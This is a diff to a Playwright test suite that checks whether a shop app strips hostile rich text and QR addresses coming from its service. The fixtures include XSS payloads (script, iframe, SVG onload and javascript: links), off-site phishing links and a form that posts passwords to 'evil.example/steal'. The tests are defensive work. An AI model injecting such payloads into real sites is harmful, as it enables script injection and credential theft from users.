@@ -3,15 +3,18 @@
 import type { Page } from '@playwright/test'
 import { test, expect, type Service } from './harness'
 
-/** Watches for anything a payload could make happen: the marker, a dialog, a navigation away. */
+/** Watches for anything a payload could make happen: the marker, a dialog, a new window. */
 async function watch(page: Page) {
   const dialogs: string[] = []
+  const popups: string[] = []
   page.on('dialog', (d) => {
     dialogs.push(d.message())
     void d.dismiss()
   })
+  page.on('popup', (p) => popups.push(p.url()))
   return {
     dialogs,
+    popups,
     marker: () => page.evaluate(() => (window as any).__pwned ?? null),
   }
 }
@@ -39,6 +42,8 @@ const RICH: [kind: string, html: string][] = [
   ['iframe', `<iframe srcdoc="<script>parent.__pwned = 'iframe'</script>"></iframe><iframe src="javascript:parent.__pwned = 'iframe2'"></iframe><p>茶</p>`],
   ['form', `<form action="https://evil.example/steal" method="post"><input name="password" placeholder="输入密码"><button id="tap-me">提交</button></form>`],
   ['svg with script', `<svg width="20" height="20"><script>window.__pwned = 'svg'</script><a href="javascript:window.__pwned = 'svglink'"><text id="tap-me" y="15">x</text></a></svg><svg onload="window.__pwned = 'svgload'"></svg>`],
+  ['off-site link', `<a id="tap-me" href="https://other.site/login" target="_blank">登录领取优惠券</a>`],
+  ['protocol-relative link', `<map name="m"><area href="//other.site/a" shape="rect" coords="0,0,99,99"></map><a id="tap-me" href="//other.site/login">登录</a>`],
   ['overlaying CSS', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">盖住页面</div><style>body{visibility:hidden}</style><div style="margin-top:-2000px;height:3000px;background:blue"></div>`],
 ]
 
@@ -57,13 +62,15 @@ test.describe('rich text from the service', () => {
 
       expect(await w.marker()).toBeNull()
       expect(w.dialogs).toEqual([])
+      expect(w.popups).toEqual([])
       expect(page.url()).toContain(`#/details?id=${id}`)
       const found = await rich.evaluate((el) => ({
         banned: el.querySelectorAll('script, iframe, form, input, button, style, object, embed').length,
         handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')),
-        jsLinks: [...el.querySelectorAll('[href]')].map((n) => n.getAttribute('href')).filter((h) => /^\s*javascript:/i.test(h ?? '')),
+        // every address a link may still follow stays inside the app
+        links: [...el.querySelectorAll('[href], [*|href], [target]')].map((n) => n.outerHTML).filter((h) => !/^<a href="#\/[^"]*">/.test(h)),
       }))
-      expect(found).toEqual({ banned: 0, handlers: [], jsLinks: [] })
+      expect(found).toEqual({ banned: 0, handlers: [], links: [] })
       // The header and the bottom bar are still the page's own, uncovered.
       await page.evaluate(() => window.scrollTo(0, 0))
       expect(await onTop(page, '.header-bar__back')).toBe(true)
@@ -71,6 +78,45 @@ test.describe('rich text from the service', () => {
       await expect(page.locator('body')).toBeVisible()
     })
   }
+})
+
+test('a link to one of the shop\'s own screens in rich text still takes the member there', async ({ page, service, openApp }) => {
+  const id = productWith(service, { content: '<p>更多好物请看<a href="#/userCenter">会员中心</a>，或<a href="https://other.site">别处</a></p>' })
+  await openApp(page, { member: 1, path: `/details?id=${id}` })
+  const rich = page.locator('.pd-page .rich-text').first()
+  await rich.getByText('别处').click()
+  await page.waitForTimeout(300)
+  expect(page.url()).toContain(`#/details?id=${id}`)
+  await rich.getByText('会员中心').click()
+  await expect(page).toHaveURL(/#\/userCenter$/)
+  const { nickname } = service.get<{ nickname: string }>('SELECT nickname FROM members WHERE id = 1')!
+  await expect(page.getByText(nickname).first()).toBeVisible()
+})
+
+test('a QR address that is no picture is neither shown nor handed to the shell', async ({ page, openApp, shell }) => {
+  const w = await watch(page)
+  const hostile = `javascript:window.__pwned='qr'`
+  let answered = false
+  // the service's answer to the QR picture request, as a hostile service would give it
+  await page.route(/\/qrimgs\?/, (route) => {
+    answered = true
+    return route.fulfill({ json: { statusCode: 1, result: hostile } })
+  })
+  await openApp(page, { member: 1, path: '/vipCenter' })
+  await expect(page.getByRole('heading', { name: '林晓岚' })).toBeVisible()
+  await expect.poll(() => answered).toBe(true)
+  await page.waitForTimeout(200)
+  // the small picture (when there is one) opens the popup, whose picture goes to the shell
+  const qr = page.locator('[data-test="qr"]')
+  if (await qr.count()) {
+    await qr.click()
+    await page.locator('.qr-popup__img').click({ force: true })
+  }
+  const sources = await page.locator('#app img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src') ?? ''))
+  expect(sources.filter((s) => /javascript/i.test(s))).toEqual([])
+  const calls = await shell.calls(page)
+  expect(calls.filter((c) => JSON.stringify(c.payload ?? '').includes('javascript'))).toEqual([])
+  expect(await w.marker()).toBeNull()
 })
 
 test('service texts with markup show as text; script and HTML picture addresses are not loaded', async ({ page, service, openApp }) => {
